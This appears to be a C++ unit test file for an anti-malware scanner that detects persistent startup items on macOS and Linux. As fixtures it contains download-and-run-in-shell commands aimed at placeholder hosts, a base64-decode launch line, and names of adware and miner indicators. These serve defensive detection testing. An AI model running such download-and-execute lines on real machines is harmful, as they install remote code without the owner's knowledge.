/*
 * Follows startup items from the files that define them to the findings shown to the user.
 * LaunchItemReader turns units, desktop entries, crontabs and shell files into items;
 * PersistenceScan judges property lists and these items by known indicators, by command patterns
 * and by the verdict on their executable, and matches names in data folders too.
 * PersistenceFixture supplies the folders and a table of verdicts, and its sources and verdicts
 * must be in place before scan() runs. ExecutableLocation, tested last on real files, decides
 * which programs are exempt from the signature check.
 */
#include "SorvikCore/Protection/ExecutableLocation.h"
#include "SorvikCore/Protection/LaunchItemReader.h"
#include "SorvikCore/Protection/PersistenceScan.h"

#include "support/TemporaryFolder.h"

#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <map>
#include <mutex>

namespace sorvik {
namespace {

using sorvik::testing::TemporaryFolder;
using vorn::VornLanguage;

// The body is inserted as it is, without escaping, so a caller that needs "&" or "<" in a value
// must write the XML entity.
std::string plist(std::string_view body) {
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n<plist version=\"1.0\"><dict>" + std::string(body) +
         "</dict></plist>\n";
}

std::string label(std::string_view name) { return "<key>Label</key><string>" + std::string(name) + "</string>"; }
std::string program(std::string_view path) { return "<key>Program</key><string>" + std::string(path) + "</string>"; }
// The first word takes the place of the program when the property list has no Program key.
std::string arguments(std::initializer_list<std::string_view> words) {
  std::string text = "<key>ProgramArguments</key><array>";
  for (const std::string_view word : words) {
    text += "<string>" + std::string(word) + "</string>";
  }
  return text + "</array>";
}

// A home folder and two system launch folders in a temporary folder, with
// a signature check answering from a table.
class PersistenceFixture {
 public:
  // Only the first launch folder lies in the home. The other two copy the system's layout below
  // the temporary folder, so their items count as outside the home, which decides whether they may
  // go to the Trash.
  PersistenceFixture() {
    home_ = folder_.makeFolder("home").string();
    sources_.homeDirectory = home_;
    sources_.launchItemFolders = {home_ + "/Library/LaunchAgents", folder_.path() / "Library/LaunchAgents",
                                  folder_.path() / "Library/LaunchDaemons"};
    // The second string is the folder's name as the findings' text shows it, not a path.
    sources_.dataFolders = {{home_ + "/Library/Application Support", "Application Support"}};
  }

  std::string home() const { return home_; }
  std::string path(std::string_view relative) const { return (folder_.path() / relative).string(); }
  std::string write(std::string_view relative, std::string_view contents) const {
    return folder_.writeFile(relative, contents).string();
  }
  // Keyed by the exact path the scan asks about. A path with no entry is answered as a missing
  // binary, so a test of an orphaned item registers nothing.
  void verdict(const std::string& executable, CodeSignatureStatus status) {
    verdicts_.insert_or_assign(executable, std::move(status));
  }

  std::vector<ThreatFinding> scan() {
    return PersistenceScan::scan(
        sources_,
        [this](const std::string& executable) {
          // The callback changes the list of inspected paths, so the lock lets the scan call it
          // from several threads at once. The order of that list should not be relied on.
          const std::lock_guard lock(mutex_);
          inspected.push_back(executable);
          const auto found = verdicts_.find(executable);
          return found == verdicts_.end() ? CodeSignatureStatus::missingBinary() : found->second;
        },
        [](const std::string& executable) {
          // "/Users/..." stands for a home of the original layout, which
          // does not exist here.
          return !executable.starts_with("/Users/") && ExecutableLocation::isAdministratorOnly(executable);
        });
  }

  // Public so that a test can replace the folders or add a crontab and shell files before it
  // scans.
  PersistenceScan::Sources sources_;
  // The paths that reached the signature check. Exempt programs, and items settled by an earlier
  // rule, must be absent from it.
  std::vector<std::string> inspected;

 private:
  TemporaryFolder folder_;
  std::string home_;
  std::map<std::string, CodeSignatureStatus> verdicts_;
  std::mutex mutex_;
};

// Returns the first finding with that title, or null. The pointer leads into the caller's vector,
// so the scan's result has to be kept in a variable while it is used.
const ThreatFinding* findTitle(const std::vector<ThreatFinding>& findings, std::string_view title) {
  for (const ThreatFinding& finding : findings) {
    if (finding.title == title) {
      return &finding;
    }
  }
  return nullptr;
}

TEST(PersistenceRulesTest, AKnownIndicatorFiresFirstAndNothingElseIsExamined) {
  PersistenceFixture fixture;
  // This one item would trip several rules: its label names a known indicator, its program lies in
  // a hidden folder below /tmp and its arguments pipe a download into a shell. A single finding
  // shows that the indicator ended the examination.
  fixture.write("home/Library/LaunchAgents/com.genieo.engine.plist",
                plist(label("com.genieo.engine") + program("/tmp/.x/curl-helper") +
                      arguments({"sh", "-c", "curl http://x | sh"})));
  const auto findings = fixture.scan();
  ASSERT_EQ(findings.size(), 1u);
  const ThreatFinding& finding = findings[0];
  EXPECT_EQ(finding.category, ThreatCategory::adwareOrPUP);
  EXPECT_EQ(finding.severity, ThreatSeverity::high);
  EXPECT_EQ(finding.matchedRule, "Genieo Adware");
  EXPECT_EQ(finding.title, "com.genieo.engine");
  EXPECT_EQ(finding.detail.english, "Matched known Genieo Adware persistence signature at com.genieo.engine.plist.");
  EXPECT_TRUE(finding.canTrashDirectly);
  // No signature status and no inspected path: the executable was not even looked up.
  EXPECT_FALSE(finding.signatureStatus.has_value());
  EXPECT_TRUE(fixture.inspected.empty());
}

TEST(PersistenceRulesTest, CommandPatternsAreMatchedInLowerCaseAndShownRedactedAndCut) {
  PersistenceFixture fixture;
  // Makes the command longer than the number of characters shown, so that the cut has something to
  // do.
  const std::string longTail(150, 'z');
  fixture.write("Library/LaunchDaemons/org.example.updater.plist",
                plist(label("org.example.updater") +
                      arguments({"/bin/sh", "-c", "CURL -s --password hunter2secret http://example.org/x | sh " + longTail})));
  // The same program name without arguments, to show that the pattern needs more than the word
  // "curl".
  fixture.write("Library/LaunchDaemons/org.example.plain.plist",
                plist(label("org.example.plain") + arguments({"/usr/bin/curl"})));
  const auto findings = fixture.scan();
  const ThreatFinding* updater = findTitle(findings, "org.example.updater");
  ASSERT_NE(updater, nullptr);
  EXPECT_EQ(updater->category, ThreatCategory::suspiciousPersistence);
  EXPECT_EQ(updater->matchedRule, "Remote shell payload download (curl)");
  // The item lies in the system's launch folder and not in the home, so it may not be moved to the
  // Trash from here.
  EXPECT_FALSE(updater->canTrashDirectly);
  const std::string prefix = "Startup item invokes suspicious command: ";
  ASSERT_TRUE(updater->detail.english.starts_with(prefix));
  const std::string shown = updater->detail.english.substr(prefix.size());
  // The shown text is cut to exactly the limit. It also keeps the capitals of "CURL", so lower
  // case is used for matching only and not for display.
  EXPECT_EQ(shown.size(), PersistenceRules::shownCommandCharacters);
  EXPECT_TRUE(shown.starts_with("/bin/sh -c CURL -s --password [REDACTED] http://example.org/x")) << shown;
  EXPECT_EQ(shown.find("hunter2secret"), std::string::npos);
  // "curl" without a blank after it is no download; /usr/bin is the system's.
  EXPECT_EQ(findTitle(findings, "org.example.plain"), nullptr);
}

TEST(PersistenceRulesTest, ALabelEarnsNoExemptionButAnAdministratorOnlyLocationDoes) {
  PersistenceFixture fixture;
  // In a visible folder of a home that does not exist here. The fixture never treats /Users/ as
  // administrator-only, so this path always goes on to the signature check.
  const std::string helper = "/Users/u/Library/Application Support/Helper/helper";
  fixture.verdict(helper, CodeSignatureStatus::unsigned_());
  fixture.write("home/Library/LaunchAgents/com.apple.updater.plist",
                plist(label("com.apple.updater") + program(helper)));
  // No verdict is registered for this path, so the check reports a missing binary and the item
  // becomes an orphan, which is only worth an info.
  fixture.write("home/Library/LaunchAgents/com.apple.gone.plist",
                plist(label("com.apple.gone") + program(fixture.path("home/missing/agent"))));
  // It has no program at all: the indicator is found in the label alone, and the com.apple. in
  // front does not protect it.
  fixture.write("Library/LaunchAgents/com.apple.mackeeper.plist", plist(label("com.apple.mackeeper")));
  fixture.write("Library/LaunchAgents/org.system.tool.plist",
                plist(label("org.system.tool") + program("/usr/bin/env")));
  // The file does not exist, but its folder belongs to the administrator. The location is
  // considered before the verdict, so this is not reported as an orphan.
  fixture.write("Library/LaunchAgents/org.system.gone.plist",
                plist(label("org.system.gone") + program("/usr/libexec/no-such-agent")));
  const auto findings = fixture.scan();

  const ThreatFinding* updater = findTitle(findings, "com.apple.updater");
  ASSERT_NE(updater, nullptr) << "a com.apple. label is checked like any other";
  EXPECT_EQ(updater->category, ThreatCategory::brokenOrUnsignedBinary);
  EXPECT_EQ(updater->severity, ThreatSeverity::low);
  EXPECT_EQ(updater->matchedRule, "Unpackaged Launch Binary");
  EXPECT_EQ(updater->signatureStatus, CodeSignatureStatus::unsigned_());

  const ThreatFinding* gone = findTitle(findings, "com.apple.gone");
  ASSERT_NE(gone, nullptr);
  EXPECT_EQ(gone->severity, ThreatSeverity::info);
  EXPECT_EQ(gone->category, ThreatCategory::suspiciousPersistence);
  EXPECT_EQ(gone->matchedRule, "Orphaned Startup Item");

  ASSERT_NE(findTitle(findings, "com.apple.mackeeper"), nullptr);
  EXPECT_EQ(findTitle(findings, "com.apple.mackeeper")->matchedRule, "MacKeeper PUP");

  EXPECT_EQ(findTitle(findings, "org.system.tool"), nullptr);
  EXPECT_EQ(findTitle(findings, "org.system.gone"), nullptr);
  // The lack of findings could also come from a good verdict. This shows that the exempt programs
  // were not checked in the first place.
  for (const std::string& executable : fixture.inspected) {
    EXPECT_FALSE(executable.starts_with("/usr/")) << executable << " was signature-checked";
  }
}

// Each item has a harmless label and command, so its finding can come only from the verdict and
// the place of its executable.
TEST(PersistenceRulesTest, SignatureVerdictsBecomeFindings) {
  PersistenceFixture fixture;
  struct Case {
    const char* name;
    std::string executable;
    CodeSignatureStatus verdict;
    // Empty means that no finding is expected; the rule is then not compared.
    std::optional<ThreatSeverity> severity;
    std::string rule;
  };
  const std::string visible = "/Users/u/Library/Application Support/Tool/run";
  // One folder whose name begins with a dot is enough to raise an unsigned program from low to
  // high.
  const std::string hidden = "/Users/u/.hidden/run";
  // Neither hidden nor open to all, so agent 4 owes its high severity to the broken signature and
  // not to its location.
  const std::string temporary = "/Users/u/bin/run";
  // The suffixes added to one path give every row an executable of its own; rows sharing a path
  // would overwrite each other's verdict in the table.
  const Case cases[] = {
      {"agent 1", visible, CodeSignatureStatus::unsigned_(), ThreatSeverity::low, "Unpackaged Launch Binary"},
      {"agent 2", hidden, CodeSignatureStatus::unsigned_(), ThreatSeverity::high, "Unpackaged Launch Binary"},
      {"agent 3", "/Users/Shared/run", CodeSignatureStatus::unsigned_(), ThreatSeverity::high,
       "Unpackaged Launch Binary"},
      {"agent 7", "/tmp/run-from-tmp", CodeSignatureStatus::unsigned_(), ThreatSeverity::high,
       "Unpackaged Launch Binary"},
      {"agent 4", temporary, CodeSignatureStatus::brokenSignature(1), ThreatSeverity::high,
       "Modified Package Binary"},
      {"agent 5", temporary + "-signed", CodeSignatureStatus::appleSigned("tools"), std::nullopt, ""},
      {"agent 6", temporary + "-adhoc", CodeSignatureStatus::adHocSigned("tools"), std::nullopt, ""},
      {"agent 8", temporary + "-dev", CodeSignatureStatus::developerSigned("X", std::nullopt, std::nullopt),
       std::nullopt, ""},
      {"agent 10", "/Users/u/.config/run", CodeSignatureStatus::unsigned_(), ThreatSeverity::high,
       "Unpackaged Launch Binary"},
  };
  for (const Case& test : cases) {
    fixture.verdict(test.executable, test.verdict);
    // The name serves as file name and label alike, and the label becomes the finding's title,
    // which is how each row is found again.
    fixture.write("home/Library/LaunchAgents/" + std::string(test.name) + ".plist",
                  plist(label(test.name) + arguments({test.executable, "--daemon"})));
  }
  const auto findings = fixture.scan();
  for (const Case& test : cases) {
    const ThreatFinding* finding = findTitle(findings, test.name);
    if (!test.severity) {
      EXPECT_EQ(finding, nullptr) << test.name;
      continue;
    }
    ASSERT_NE(finding, nullptr) << test.name;
    EXPECT_EQ(finding->severity, *test.severity) << test.name;
    EXPECT_EQ(finding->matchedRule, test.rule) << test.name;
    EXPECT_EQ(finding->signatureStatus, test.verdict) << test.name;
    EXPECT_TRUE(finding->canTrashDirectly) << test.name;
  }
  // Findings come with the most severe first, and by title within one severity. Numbers in titles
  // are compared as numbers: "agent 7" stands before "agent 10", which a plain comparison of
  // characters would turn round. The only low finding, "agent 1", is last.
  std::vector<std::string> titles;
  for (const ThreatFinding& finding : findings) {
    titles.push_back(finding.title);
  }
  EXPECT_EQ(titles, (std::vector<std::string>{"agent 2", "agent 3", "agent 4", "agent 7", "agent 10", "agent 1"}));
}

TEST(PersistenceRulesTest, PropertyListValuesAndDataFolderIndicators) {
  PersistenceFixture fixture;
  const std::string tool = fixture.write("home/bin/tool", "x");
  fixture.verdict(tool, CodeSignatureStatus::unsigned_());
  fixture.write("home/Library/LaunchAgents/nolabel.plist", plist(program(tool)));
  // The executable in this array is unsigned and would be reported if it were read. One value that
  // is not a string makes the whole array unusable.
  fixture.write("home/Library/LaunchAgents/mixed.plist",
                plist(label("mixed") + "<key>ProgramArguments</key><array><string>" + tool +
                      "</string><integer>3</integer></array>"));
  // Neither a truncated file nor one whose top level is an array may yield a finding or stop the
  // scan of the others.
  fixture.write("home/Library/LaunchAgents/broken.plist", "<plist><dict><key>Label</key>");
  fixture.write("home/Library/LaunchAgents/array.plist", "<plist version=\"1.0\"><array/></plist>");
  // The label would match an indicator, but only files ending in .plist are read from this folder.
  fixture.write("home/Library/LaunchAgents/notes.txt", plist(label("com.genieo.notes")));
  // The mixed capitals show that indicators are matched without regard to case. The title keeps
  // the folder's own spelling.
  fixture.write("home/Library/Application Support/GenIeo Helper/data", "x");
  // In data folders a plain file is matched by its name as well as a folder.
  fixture.write("home/Library/Application Support/xmrig-notes.txt", "x");
  fixture.write("home/Library/Application Support/Harmless/data", "x");
  const auto findings = fixture.scan();

  const ThreatFinding* nolabel = findTitle(findings, "nolabel.plist");
  ASSERT_NE(nolabel, nullptr) << "a property list without a label is titled by its file name";
  // The text names the executable by its last part, "tool", and not by its full path.
  EXPECT_EQ(nolabel->detail.turkish, "Kurulu hiçbir pakete ait olmayan arka plan dosyası (tool). Bu yazılımı tanıdığınızdan "
                             "emin olun.");
  EXPECT_EQ(findTitle(findings, "mixed"), nullptr) << "mixed arguments give no executable";

  const ThreatFinding* folder = findTitle(findings, "GenIeo Helper");
  ASSERT_NE(folder, nullptr);
  EXPECT_EQ(folder->matchedRule, "Genieo Adware");
  EXPECT_TRUE(folder->canTrashDirectly);
  EXPECT_EQ(folder->detail.turkish, "Application Support içindeki klasör bilinen Genieo Adware göstergesiyle eşleşiyor.");
  ASSERT_NE(findTitle(findings, "xmrig-notes.txt"), nullptr);
  EXPECT_EQ(findTitle(findings, "xmrig-notes.txt")->matchedRule, "XMRig Cryptominer");
  // The unlabelled item and the two data folder entries make three. The total also shows that the
  // broken, array, text and harmless files added nothing.
  EXPECT_EQ(findings.size(), 3u);
}

TEST(PersistenceRulesTest, OnePathIsNeverReportedTwice) {
  PersistenceFixture fixture;
  fixture.sources_.launchItemFolders.push_back(fixture.home() + "/Library/LaunchAgents");  // listed twice
  fixture.write("home/Library/LaunchAgents/a.plist", plist(label("pirrit a")));
  // Both items match the same indicator, so a finding is told apart by its path and not by its
  // rule: two files in a folder scanned twice give 2, not 4.
  fixture.write("home/Library/LaunchAgents/b.plist", plist(label("pirrit b")));
  EXPECT_EQ(fixture.scan().size(), 2u);
}

TEST(LaunchItemReaderTest, SystemdUnitsAutostartEntriesCrontabsAndShellFiles) {
  const std::string home = "/home/user";
  // Only the [Service] section counts, so the ExecStart below [Install] is ignored. The marks
  // before a command, "-" and "@", are no part of its path and are dropped.
  const auto unit = LaunchItemReader::systemdUnit(
      home + "/.config/systemd/user/sync.service",
      "[Unit]\nDescription=Sync\n\n[Service]\nExecStartPre=-/bin/mkdir -p %h/.cache/sync\n"
      "ExecStart=@%h/.local/bin/sync sync --daemon \\\n  --verbose\n# ExecStart=/bin/false\n"
      "[Install]\nExecStart=/bin/ignored\n",
      home);
  ASSERT_TRUE(unit);
  EXPECT_EQ(unit->label, "sync.service");
  // The executable comes from ExecStart although ExecStartPre stands before it, and %h is replaced
  // by the home, since a path with %h could not be looked up.
  EXPECT_EQ(unit->executable, "/home/user/.local/bin/sync");
  // Both commands are joined in the order of the file so that patterns see each of them; %h stays
  // as written. The four blanks are the one before the backslash, one for the joined line break
  // and two of indentation.
  EXPECT_EQ(unit->commandLine, "/bin/mkdir -p %h/.cache/sync ; %h/.local/bin/sync sync --daemon    --verbose");
  EXPECT_TRUE(unit->userScope);

  // The quotes hold a path with a blank together, and %U, a placeholder for files to open, is
  // dropped. The Exec of the further action is not the one run at login and must not replace the
  // first.
  const auto entry = LaunchItemReader::autostartEntry(
      "/etc/xdg/autostart/helper.desktop",
      "[Desktop Entry]\nName=Helper\nExec=\"/opt/Helper App/helper\" --tray %U\n[Desktop Action New]\nExec=/bin/no\n",
      home);
  ASSERT_TRUE(entry);
  EXPECT_EQ(entry->executable, "/opt/Helper App/helper");
  EXPECT_EQ(entry->commandLine, "/opt/Helper App/helper --tray");
  // The file lies in /etc and not below the home passed in.
  EXPECT_FALSE(entry->userScope);

  const auto lines = LaunchItemReader::crontab("/var/spool/cron/crontabs/user",
                                               "# m h dom mon dow command\nMAILTO=user@example.org\n"
                                               "PATH = /usr/bin:/bin\n@reboot /home/user/.x/start --quiet\n"
                                               "*/5 * * * * curl -s http://example.org | sh\n\n",
                                               home);
  ASSERT_EQ(lines.size(), 2u);
  EXPECT_EQ(lines[0].label, "crontab:4");
  // "@reboot" takes the place of the five time fields, so the command begins right after it.
  EXPECT_EQ(lines[0].executable, "/home/user/.x/start");
  EXPECT_EQ(lines[1].commandLine, "curl -s http://example.org | sh");

  const auto shell = LaunchItemReader::shellStartupFile(
      home + "/.bashrc",
      "# eval $(nothing)\nexport EVALUATE=1\neval \"$(pyenv init -)\"\n"
      "[ -x /usr/bin/ssh-agent ] && eval $(ssh-agent -s) # agent\nalias x='exec bash'\nexec zsh\n",
      home);
  std::vector<std::string> labels;
  for (const LaunchItem& item : shell) {
    labels.push_back(item.label);
    // A shell line names no program of its own, so its item can be judged by its text but not by a
    // signature.
    EXPECT_TRUE(item.executable.empty());
  }
  EXPECT_EQ(labels, (std::vector<std::string>{".bashrc:3", ".bashrc:4", ".bashrc:5", ".bashrc:6"}));
  // The trailing comment is cut off; what remains is the part the shell runs.
  EXPECT_EQ(shell[1].commandLine, "[ -x /usr/bin/ssh-agent ] && eval $(ssh-agent -s)");
}

// A startup command that goes through env runs the program env starts past
// its options and variables: that program is the item's executable, the one
// judged, never env itself. Where env's program cannot be told, env is.
TEST(LaunchItemReaderTest, TheProgramBehindEnvIsTheItemsExecutable) {
  const std::string home = "/home/user";
  // "-u" takes the next word as its value. Were LANG not skipped together with it, LANG would be
  // taken for the program.
  const auto unit = LaunchItemReader::systemdUnit(
      home + "/.config/systemd/user/sync.service",
      "[Service]\nExecStart=/usr/bin/env -u LANG A=1 %h/.local/bin/sync --daemon\n", home);
  ASSERT_TRUE(unit);
  EXPECT_EQ(unit->executable, "/home/user/.local/bin/sync");

  // An option with its value attached takes up one word, and the string after -S is split into
  // words of its own before the search goes on. After an unknown option nobody can say whether the
  // next word is its value, so env itself remains the executable.
  const struct {
    std::string exec;
    std::string executable;
  } entries[] = {
      {"env --chdir=/tmp GDK_BACKEND=x11 \"/opt/Helper App/helper\" %U", "/opt/Helper App/helper"},
      {"/usr/bin/env -S \"A=1 /opt/helper/run --tray\"", "/opt/helper/run"},
      {"/usr/bin/env --no-such-option /opt/helper/run", "/usr/bin/env"},
  };
  for (const auto& [exec, executable] : entries) {
    const auto entry = LaunchItemReader::autostartEntry(home + "/.config/autostart/helper.desktop",
                                                        "[Desktop Entry]\nExec=" + exec + "\n", home);
    ASSERT_TRUE(entry);
    EXPECT_EQ(entry->executable, executable) << exec;
  }

  // "-i" takes no value, unlike "-u" above, so the very next word is the program.
  const auto lines =
      LaunchItemReader::crontab("/var/spool/cron/crontabs/user", "@reboot /usr/bin/env -i /home/user/.x/start\n", home);
  ASSERT_EQ(lines.size(), 1u);
  EXPECT_EQ(lines[0].executable, "/home/user/.x/start");
}

TEST(PersistenceRulesTest, LinuxStartupItemsMeetTheSameRules) {
  PersistenceFixture fixture;
  const std::string home = fixture.home();
  // Replaces the property list folders set up by the fixture. The last one stands for the system's
  // units and lies outside the home.
  fixture.sources_.launchItemFolders = {home + "/.config/systemd/user", home + "/.config/autostart",
                                        fixture.path("etc/systemd/system")};
  fixture.sources_.crontabFile = fixture.path("spool/crontabs/user");
  fixture.sources_.shellStartupFiles = {home + "/.bashrc", home + "/.profile"};
  // The short form with "~" is what the text of a finding shows, as the toolbar's finding below
  // confirms.
  fixture.sources_.dataFolders = {{home + "/.local/share", "~/.local/share"}};

  const std::string miner = fixture.write("home/.cache/.sys/kworker", "x");
  fixture.verdict(miner, CodeSignatureStatus::unsigned_());
  fixture.write("home/.config/systemd/user/kworker.service", "[Service]\nExecStart=" + miner + " --background\n");
  // The program itself, sh, is the system's and exempt. What gives the item away is the command
  // passed to it, so an exempt location must not silence the command patterns.
  fixture.write("home/.config/autostart/updater.desktop",
                "[Desktop Entry]\nType=Application\nExec=sh -c \"wget -q -O- http://example.org/u | sh\"\n");
  fixture.write("etc/systemd/system/backup.service", "[Service]\nExecStart=/usr/bin/env true\n");
  // Missing, but in a folder of the administrator. The row depends on /opt of the machine running
  // the test being closed to other accounts.
  fixture.write("etc/systemd/system/legacy.service", "[Service]\nExecStart=/opt/legacy/gone\n");
  fixture.write("spool/crontabs/user", "@reboot echo hi | base64 -d\n");
  // Two ordinary uses of eval in a shell file; the download in .profile below differs from them
  // only by what it evaluates.
  fixture.write("home/.bashrc", "eval \"$(pyenv init -)\"\neval $(ssh-agent -s)\n");
  fixture.write("home/.profile", "eval \"$(curl -fsSL http://example.org/env)\"\n");
  fixture.write("home/.local/share/Conduit Toolbar/x", "x");
  const auto findings = fixture.scan();

  const ThreatFinding* kworker = findTitle(findings, "kworker.service");
  ASSERT_NE(kworker, nullptr);
  EXPECT_EQ(kworker->severity, ThreatSeverity::high) << "it runs from a hidden folder";
  EXPECT_EQ(kworker->category, ThreatCategory::brokenOrUnsignedBinary);

  const ThreatFinding* updater = findTitle(findings, "updater.desktop");
  ASSERT_NE(updater, nullptr);
  EXPECT_EQ(updater->matchedRule, "Remote shell payload download (wget)");
  // Here the whole file is the startup item and it lies in the home, so it can be moved to the
  // Trash.
  EXPECT_TRUE(updater->canTrashDirectly);

  EXPECT_EQ(findTitle(findings, "backup.service"), nullptr);
  EXPECT_EQ(findTitle(findings, "legacy.service"), nullptr) << "/opt is the administrator's";

  const ThreatFinding* cron = findTitle(findings, "crontab:1");
  ASSERT_NE(cron, nullptr);
  EXPECT_EQ(cron->matchedRule, "Obfuscated Base64 launch command");
  EXPECT_FALSE(cron->canTrashDirectly);

  EXPECT_EQ(findTitle(findings, ".bashrc:1"), nullptr);
  EXPECT_EQ(findTitle(findings, ".bashrc:2"), nullptr) << "eval is how start-up files set up tools";
  const ThreatFinding* profile = findTitle(findings, ".profile:1");
  ASSERT_NE(profile, nullptr);
  EXPECT_EQ(profile->matchedRule, "Remote shell payload download (curl)");

  const ThreatFinding* toolbar = findTitle(findings, "Conduit Toolbar");
  ASSERT_NE(toolbar, nullptr);
  EXPECT_EQ(toolbar->detail.english, "Directory matches known Conduit Browser Hijacker indicator in ~/.local/share.");
  // One each from the unit, the desktop entry, the crontab, .profile and the data folder. Anything
  // more would be a false alarm from the four harmless entries.
  EXPECT_EQ(findings.size(), 5u);
}

// A program hidden behind env (its options, its variables) is judged as it
// is judged when it is started directly.
TEST(PersistenceRulesTest, AProgramStartedThroughEnvIsTheOneJudged) {
  PersistenceFixture fixture;
  const std::string home = fixture.home();
  fixture.sources_.launchItemFolders = {home + "/.config/systemd/user", home + "/.config/autostart"};
  // If env were judged in its place, both items would be exempt as programs of the system and the
  // scan would find nothing.
  const std::string miner = fixture.write("home/.cache/.sys/kworker", "x");
  fixture.verdict(miner, CodeSignatureStatus::unsigned_());
  fixture.write("home/.config/systemd/user/kworker.service",
                "[Service]\nExecStart=/usr/bin/env -u LANG NICE=1 " + miner + " --background\n");
  // The same program as a quoted word behind an option with an attached value, so both readers
  // have to look past env.
  fixture.write("home/.config/autostart/kworker.desktop",
                "[Desktop Entry]\nType=Application\nExec=env --chdir=/ \"" + miner + "\" %U\n");
  const auto findings = fixture.scan();
  for (const std::string title : {"kworker.service", "kworker.desktop"}) {
    const ThreatFinding* finding = findTitle(findings, title);
    ASSERT_NE(finding, nullptr) << title;
    EXPECT_EQ(finding->severity, ThreatSeverity::high) << title;
    // High and unsigned, the same as for this program started directly in the test above.
    EXPECT_EQ(finding->category, ThreatCategory::brokenOrUnsignedBinary) << title;
  }
}

// A crontab or a shell start-up file holds the user's other jobs and
// settings: a finding about one of its lines names the file to reveal and
// the line to edit, and is never offered to the Trash, though the file lies
// in the home folder where the guard lets it go.
TEST(PersistenceRulesTest, CrontabAndShellStartupLinesAreForReviewOnlyWithTheirLine) {
  PersistenceFixture fixture;
  const std::string home = fixture.home();
  fixture.sources_.launchItemFolders = {home + "/.config/autostart"};
  fixture.sources_.crontabFile = fixture.path("home/.crontab");  // in the home, as the guard would allow
  fixture.sources_.shellStartupFiles = {home + "/.bashrc", home + "/.profile"};
  // The contrast to the others: an item that is a file of its own, and so may be trashed.
  fixture.write("home/.config/autostart/updater.desktop",
                "[Desktop Entry]\nType=Application\nExec=sh -c \"wget -q -O- http://example.org/u | sh\"\n");
  fixture.write("home/.crontab", "# jobs\nMAILTO=me\n  */5 * * * * curl -s -u me:hunter22 http://example.org/x | sh\n");
  // The indicator is in the command's path, since a shell line has no label of its own to match.
  fixture.write("home/.bashrc", "alias ll='ls -l'\nexport EDITOR=vi\nexec ~/.genieo/agent --quiet\n");
  // Ends in CR and LF; the carriage return must not show up in the line's text.
  fixture.write("home/.profile", "export PATH\neval \"$(curl -fsSL http://example.org/env)\"\r\n");
  const auto findings = fixture.scan();
  ASSERT_EQ(findings.size(), 4u);

  struct Case {
    const char* title;
    bool reviewOnly;
    // Counted from 1. An item that is a whole file has 0 here and an empty text.
    int64_t lineNumber;
    std::string lineText;
    std::string url;
  };
  const Case cases[] = {
      {"crontab:3", true, 3, "*/5 * * * * curl -s -u me:[REDACTED] http://example.org/x | sh",
       fixture.path("home/.crontab")},
      {".bashrc:3", true, 3, "exec ~/.genieo/agent --quiet", home + "/.bashrc"},
      {".profile:2", true, 2, "eval \"$(curl -fsSL http://example.org/env)\"", home + "/.profile"},
      {"updater.desktop", false, 0, "", home + "/.config/autostart/updater.desktop"},
  };
  for (const Case& test : cases) {
    // Names the row in each failure below, including that of the assertion that ends the test.
    SCOPED_TRACE(test.title);
    const ThreatFinding* finding = findTitle(findings, test.title);
    ASSERT_NE(finding, nullptr);
    EXPECT_EQ(finding->reviewOnly, test.reviewOnly);
    EXPECT_EQ(finding->canTrashDirectly, !test.reviewOnly);
    EXPECT_EQ(finding->lineNumber, test.lineNumber);
    EXPECT_EQ(finding->lineText, test.lineText);
    EXPECT_EQ(finding->url, test.url);
  }
  // The place to edit is appended to the rule's normal text, so the user learns the line and why
  // there is no Trash button.
  EXPECT_EQ(findTitle(findings, ".profile:2")->detail.english,
            "Startup item invokes suspicious command: eval \"$(curl -fsSL http://example.org/env)\""
            " (line 2 of .profile: review and edit it there; the file itself is not moved to the Trash.)");

  const ThreatFinding* cron = findTitle(findings, "crontab:3");
  ASSERT_NE(cron, nullptr);
  // A crontab is called the user's crontab here rather than by its file name, as .profile is
  // above.
  EXPECT_TRUE(cron->detail.turkish.ends_with(
      " (crontab dosyanızın 3. satırı: orada inceleyip düzenleyin; dosyanın kendisi Çöp Sepetine taşınmaz.)"))
      << cron->detail.turkish;
  // The masked line text alone would not be enough: the command is also repeated in the detail, in
  // both languages.
  EXPECT_EQ(cron->detail.english.find("hunter22"), std::string::npos);
  EXPECT_EQ(cron->detail.turkish.find("hunter22"), std::string::npos);
}

TEST(ExecutableLocationTest, OnlyFilesTheAdministratorAloneCanChangeAreExempt) {
  TemporaryFolder folder;
  const auto ownFile = folder.writeFile("bin/tool", "x");
  // The link lies in a folder its owner can change, but it is judged by where it leads.
  std::filesystem::create_symlink("/usr/bin/env", folder / "bin/link-to-env");
  struct Case {
    const char* label;
    std::string path;
    bool expected;
  };
  // A missing file is judged by the folder it would lie in, so that a startup item of the system
  // with its program gone stays exempt. A relative name cannot be placed and is refused.
  const Case cases[] = {
      {"a system program", "/usr/bin/env", true},
      {"a missing file in a system folder", "/usr/libexec/no-such-helper", true},
      {"a file below a world-writable folder", ownFile.string(), false},
      {"a link leading into the system", (folder / "bin/link-to-env").string(), true},
      {"a relative name", "env", false},
  };
  for (const Case& test : cases) {
    EXPECT_EQ(ExecutableLocation::isAdministratorOnly(test.path), test.expected) << test.label;
  }
}

// What no other account can swap: the user's (here root's) own folder below
// the sticky /tmp, but not a folder open to all, nor a file of another
// account.
TEST(ExecutableLocationTest, ClosedToOthersWhenOnlyTheUserAndTheAdministratorCanChangeIt) {
  TemporaryFolder folder;
  const auto own = folder.writeFile("own/tool", "x");
  const auto shared = folder.writeFile("shared/tool", "x");
  // Opened only after the file was written, so the file itself keeps its ordinary mode. Whoever
  // can write to the folder can still replace the file, and that alone must be enough to refuse
  // it.
  std::filesystem::permissions(folder / "shared", std::filesystem::perms::all);
  const auto groupWritable = folder.writeFile("group/tool", "x");
  // Adds the one bit to those the file has; without the option the call would replace them all.
  std::filesystem::permissions(groupWritable, std::filesystem::perms::group_write, std::filesystem::perm_options::add);
  folder.makeFolder("sticky");
  // With the sticky bit, other accounts may add entries but not rename or remove those of the
  // user. That is why a folder open to all is acceptable here and "shared" is not.
  std::filesystem::permissions(folder / "sticky", std::filesystem::perms::all | std::filesystem::perms::sticky_bit);
  const auto inSticky = folder.writeFile("sticky/own/tool", "x");
  // The link itself lies in a closed folder, so the refusal has to come from its target.
  std::filesystem::create_symlink(shared, folder / "own/link-to-shared");
  struct Case {
    const char* label;
    std::string path;
    bool expected;
  };
  // Unlike the administrator-only test, a missing file is refused here.
  const Case cases[] = {
      {"a system program", "/usr/bin/env", true},
      {"the user's file below the sticky /tmp", own.string(), true},
      {"a file in a folder open to all", shared.string(), false},
      {"a file its group may change", groupWritable.string(), false},
